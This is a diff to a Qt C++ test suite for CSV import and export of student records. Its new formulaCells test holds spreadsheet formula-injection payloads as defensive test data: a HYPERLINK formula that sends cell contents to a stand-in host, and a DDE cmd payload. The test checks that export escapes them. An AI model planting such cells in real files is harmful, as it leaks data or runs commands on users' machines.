@@ -91,6 +91,14 @@ private slots:
     void importRefusals();
     void roundTrip_data() { addEngineRows(); }
     void roundTrip();
+    void formulaCells_data();
+    void formulaCells();
+    void valuesNeitherEngineHolds_data();
+    void valuesNeitherEngineHolds();
+    void largestNumber_data() { addEngineRows(); }
+    void largestNumber();
+    void rowsOfALongFile_data() { addEngineRows(); }
+    void rowsOfALongFile();
 };
 
 void TestCsv::quoting_data()
@@ -120,7 +128,7 @@ void TestCsv::quoting()
     QCOMPARE(back.size(), 2);
     QCOMPARE(back.at(0).fields, fields);
     QCOMPARE(back.at(1).fields, fields);
-    QCOMPARE(back.at(1).line, 2 + int(field.count(u'\n')));
+    QCOMPARE(back.at(1).row, 2); // one record is one row, whatever line breaks it holds
 }
 
 void TestCsv::brokenFiles_data()
@@ -184,7 +192,7 @@ void TestCsv::filteredExport()
     QCOMPARE(records.at(1).fields.at(cursor.columnIndex(u"费用"_s)), u"120.50"_s);
     QCOMPARE(records.at(2).fields.at(name), u"李\"小\"四"_s);
     QCOMPARE(records.at(2).fields.at(address), u"上海\r\n浦东"_s);
-    QCOMPARE(records.at(2).line, 3);
+    QCOMPARE(records.at(2).row, 3);
 }
 
 // A cancelled export writes no file and leaves an older file of that name as it was.
@@ -212,7 +220,7 @@ void TestCsv::cancelledExport()
     QCOMPARE(readAll(old), QByteArray("old contents"));
 }
 
-// Every bad line is named with its line and reason, and nothing at all goes in.
+// Every bad row is named with its spreadsheet row and reason, and nothing at all goes in.
 void TestCsv::importRefusals()
 {
     QFETCH(int, engine);
@@ -222,20 +230,21 @@ void TestCsv::importRefusals()
     const QString file = dir.filePath(u"in.csv"_s);
     writeFile(file, "\xEF\xBB\xBF"
                     "编号,学生姓名,联系电话,登记日期,家庭住址\r\n"
-                    "1,好,123,2024-01-02,\"多\r\n行\"\r\n" // lines 2-3: fine
-                    "2,坏日期,123,2024-13-01,x\r\n"        // 4
-                    "3,坏电话,12a3,2024-01-02,x\r\n"       // 5
-                    "7,用过,1,2024-01-02,x\r\n"            // 6
-                    ",少字段,1\r\n"                        // 7
-                    "1,重复,1,2024-01-02,x\r\n");          // 8
+                    "1,好,123,2024-01-02,\"多\r\n行\"\r\n" // row 2 (two lines of text): fine
+                    "2,坏日期,123,2024-13-01,x\r\n"        // 3
+                    "3,坏电话,12a3,2024-01-02,x\r\n"       // 4
+                    "7,用过,1,2024-01-02,x\r\n"            // 5
+                    ",少字段,1\r\n"                        // 6
+                    "1,重复,1,2024-01-02,x\r\n");          // 7
     const QVariant before = f.db.scalar(u"SELECT COUNT(*) FROM \"客户资料表\""_s);
     const csv::ImportResult r = csv::importFile(f.sql, kStudents, file, false);
     QCOMPARE(r.rows, 6);
     QCOMPARE(r.imported, 0);
-    QList<int> lines;
-    for (const csv::RefusedLine &l : r.refused)
-        lines << l.line;
-    QCOMPARE(lines, (QList<int>{4, 5, 6, 7, 8}));
+    QCOMPARE(r.refusedCount, 5);
+    QList<int> rows;
+    for (const csv::RefusedRow &l : r.refused)
+        rows << l.row;
+    QCOMPARE(rows, (QList<int>{3, 4, 5, 6, 7}));
     QVERIFY(r.refused.at(0).reason.contains(u"登记日期"_s));
     QVERIFY(r.refused.at(1).reason.contains(u"联系电话"_s));
     QVERIFY(r.refused.at(2).reason.contains(u"已被使用"_s));
@@ -283,6 +292,167 @@ void TestCsv::roundTrip()
     QCOMPARE(csv::importFile(to.sql, kStudents, first, false).imported, 1);
     QCOMPARE(to.db.scalar(u"SELECT \"编号\" FROM \"客户资料表\" WHERE \"学生姓名\"='新来的'"_s).toString(),
              u"42"_s);
+}
+
+void TestCsv::formulaCells_data()
+{
+    QTest::addColumn<int>("engine");
+    QTest::addColumn<QString>("text");    // a text column's value
+    QTest::addColumn<QString>("written"); // the cell in the file
+    const QList<std::pair<const char *, std::pair<QString, QString>>> cases{
+        {"hyperlink",
+         {u"=HYPERLINK(\"http://x.example/?d=\"&A1,\"看\")"_s,
+          u"'=HYPERLINK(\"http://x.example/?d=\"&A1,\"看\")"_s}},
+        {"command", {u"+cmd|' /C calc'!A0"_s, u"'+cmd|' /C calc'!A0"_s}},
+        {"minus", {u"-x"_s, u"'-x"_s}},
+        {"at", {u"@x"_s, u"'@x"_s}},
+        {"tab", {u"\tx"_s, u"'\tx"_s}},
+        {"carriage return", {u"\rx"_s, u"'\rx"_s}},
+        {"already quoted", {u"'already quoted"_s, u"''already quoted"_s}},
+        {"quoted formula", {u"'=x"_s, u"''=x"_s}},
+        {"lone apostrophe", {u"'"_s, u"''"_s}},
+        {"plain", {u"北京 a=b"_s, u"北京 a=b"_s}},
+    };
+    for (auto e : TestDatabase::engines())
+        for (const auto &[name, c] : cases)
+            QTest::newRow(qPrintable(TestDatabase::engineName(e) + u' ' + QLatin1StringView(name)))
+                << int(e) << c.first << c.second;
+}
+
+// A text a spreadsheet program would run as a formula is written with one apostrophe in front and
+// read back without it; numbers keep their sign. Export, then import: the same values.
+void TestCsv::formulaCells()
+{
+    QFETCH(int, engine);
+    QFETCH(QString, text);
+    QFETCH(QString, written);
+    Fixture from(engine, u"csv-from"_s);
+    from.db.exec(
+        u"INSERT INTO \"客户资料表\" (\"编号\", \"学生姓名\", \"客户服务记录\", \"费用\") VALUES ('5', ?, ?, -80)"_s,
+        {text, text});
+    QTemporaryDir dir;
+    const QString file = dir.filePath(u"out.csv"_s);
+    {
+        TableCursor cursor(from.conn, kStudents);
+        cursor.open();
+        csv::exportCursor(cursor, file);
+        const QList<csv::Record> records = csv::parse(csv::decode(readAll(file), file));
+        QCOMPARE(records.size(), 2);
+        QCOMPARE(records.at(1).fields.at(cursor.columnIndex(u"学生姓名"_s)), written);
+        QCOMPARE(records.at(1).fields.at(cursor.columnIndex(u"客户服务记录"_s)), written);
+        QCOMPARE(records.at(1).fields.at(cursor.columnIndex(u"费用"_s)), u"-80.00"_s);
+    }
+    Fixture to(engine, u"csv-to"_s);
+    const csv::ImportResult r = csv::importFile(to.sql, kStudents, file, false);
+    QVERIFY2(r.refusedCount == 0, qPrintable(r.refused.isEmpty() ? QString() : r.refused.first().reason));
+    QCOMPARE(r.imported, 1);
+    QCOMPARE(to.db.scalar(u"SELECT \"学生姓名\" FROM \"客户资料表\""_s).toString(), text);
+    QCOMPARE(to.db.scalar(u"SELECT \"客户服务记录\" FROM \"客户资料表\""_s).toString(), text);
+    QCOMPARE(to.db.scalar(u"SELECT \"费用\" FROM \"客户资料表\""_s).toDouble(), -80.0);
+}
+
+void TestCsv::valuesNeitherEngineHolds_data()
+{
+    QTest::addColumn<int>("engine");
+    QTest::addColumn<QString>("column");
+    QTest::addColumn<QString>("cell");
+    QTest::addColumn<QString>("reason"); // part of the reason given
+    const QList<std::tuple<const char *, QString, QString, QString>> cases{
+        {"infinite amount", u"费用"_s, u"inf"_s, u"不是金额"_s},
+        {"no number", u"费用"_s, u"nan"_s, u"不是金额"_s},
+        {"huge amount", u"费用"_s, u"1e30"_s, u"超出了金额的范围"_s},
+        {"amount of 16 digits", u"费用"_s, u"-1000000000000000"_s, u"超出了金额的范围"_s},
+        {"number the counter wraps at", u"编号"_s, u"9223372036854775807"_s, u"太大"_s},
+        {"number of 19 digits", u"编号"_s, u"1000000000000000000"_s, u"太大"_s},
+        {"number of 20 digits", u"编号"_s, u"12345678901234567890"_s, u"太大"_s},
+    };
+    for (auto e : TestDatabase::engines())
+        for (const auto &[name, column, cell, reason] : cases)
+            QTest::newRow(qPrintable(TestDatabase::engineName(e) + u' ' + QLatin1StringView(name)))
+                << int(e) << column << cell << reason;
+}
+
+// A value one engine could not hold (so that the database could not be copied to the other) is
+// refused on both, naming the spreadsheet's row: a record over two lines of text is one row, a
+// blank line an empty row.
+void TestCsv::valuesNeitherEngineHolds()
+{
+    QFETCH(int, engine);
+    QFETCH(QString, column);
+    QFETCH(QString, cell);
+    QFETCH(QString, reason);
+    Fixture f(engine);
+    QTemporaryDir dir;
+    const QString file = dir.filePath(u"in.csv"_s);
+    const QString other = column == u"编号"_s ? u"费用"_s : u"编号"_s;
+    writeFile(file,
+              (u"学生姓名,家庭住址,%1,%2\r\n"_s.arg(column, other) + u"好,\"两\n行\",1,2\r\n"_s   // row 2
+                                                                     u"\r\n"_s                    // row 3
+                                                                     u"坏,x,%1,\r\n"_s.arg(cell)) // row 4
+                  .toUtf8());
+    const csv::ImportResult r = csv::importFile(f.sql, kStudents, file, false);
+    QCOMPARE(r.refusedCount, 1);
+    QCOMPARE(r.refused.size(), 1);
+    QCOMPARE(r.refused.first().row, 4);
+    QVERIFY2(r.refused.first().reason.contains(reason) && r.refused.first().reason.contains(column),
+             qPrintable(r.refused.first().reason));
+    QCOMPARE(f.db.scalar(u"SELECT COUNT(*) FROM \"客户资料表\""_s).toInt(), 0);
+    QCOMPARE(f.db.scalar(u"SELECT \"值\" FROM \"计数器\" WHERE \"编号\"='S'"_s).toInt(), 0);
+}
+
+// The largest 编号 goes in and the counter stops there: a row that would need the next number is
+// refused in words, nothing is written, and the counter stays a whole number.
+void TestCsv::largestNumber()
+{
+    QFETCH(int, engine);
+    Fixture f(engine);
+    QTemporaryDir dir;
+    const QString file = dir.filePath(u"in.csv"_s);
+    const QString largest = QString::number(kLargestNumber);
+    writeFile(file, (u"编号,学生姓名\r\n"_s + largest + u",甲\r\n"_s).toUtf8());
+    QCOMPARE(csv::importFile(f.sql, kStudents, file, false).imported, 1);
+    QCOMPARE(f.db.scalar(u"SELECT \"值\" FROM \"计数器\" WHERE \"编号\"='S'"_s).toString(), largest);
+
+    writeFile(file, "编号,学生姓名\r\n,乙\r\n");
+    try {
+        csv::importFile(f.sql, kStudents, file, false);
+        QFAIL("a number past the largest was issued");
+    } catch (const DatabaseError &e) {
+        QVERIFY2(e.message().contains(u"不够"_s), qPrintable(e.message()));
+    }
+    QCOMPARE(f.db.scalar(u"SELECT COUNT(*) FROM \"客户资料表\""_s).toInt(), 1);
+    QCOMPARE(f.db.scalar(u"SELECT \"值\" FROM \"计数器\" WHERE \"编号\"='S'"_s).toString(), largest);
+}
+
+// A file much longer than what is read at a time, each record holding line breaks and characters
+// of three bytes: every refused row is named by its row; past the first hundred they are counted.
+void TestCsv::rowsOfALongFile()
+{
+    QFETCH(int, engine);
+    Fixture f(engine);
+    QTemporaryDir dir;
+    const QString file = dir.filePath(u"in.csv"_s);
+    QByteArray bytes = "\xEF\xBB\xBF学生姓名,客户服务记录,登记日期\r\n";
+    const QString memo = QString(431, u'记') + u"\r\n"_s + QString(170, u'录');
+    QList<int> badRows;
+    for (int row = 2; row <= 601; ++row) {
+        const bool bad = row % 4 == 0;
+        if (bad)
+            badRows << row;
+        bytes +=
+            (u"学生%1,\"%2\",%3\r\n"_s.arg(row).arg(memo, bad ? u"2024-02-30"_s : u"2024-02-29"_s)).toUtf8();
+    }
+    QVERIFY(bytes.size() > 1'000'000);
+    writeFile(file, bytes);
+    const csv::ImportResult r = csv::importFile(f.sql, kStudents, file, true);
+    QCOMPARE(r.rows, 600);
+    QCOMPARE(r.refusedCount, 150);
+    QCOMPARE(r.refused.size(), csv::ImportResult::kMostListed);
+    QList<int> rows;
+    for (const csv::RefusedRow &l : r.refused)
+        rows << l.row;
+    QCOMPARE(rows, badRows.first(csv::ImportResult::kMostListed));
+    QCOMPARE(f.db.scalar(u"SELECT COUNT(*) FROM \"客户资料表\""_s).toInt(), 0);
 }
 
 QTEST_GUILESS_MAIN(TestCsv)
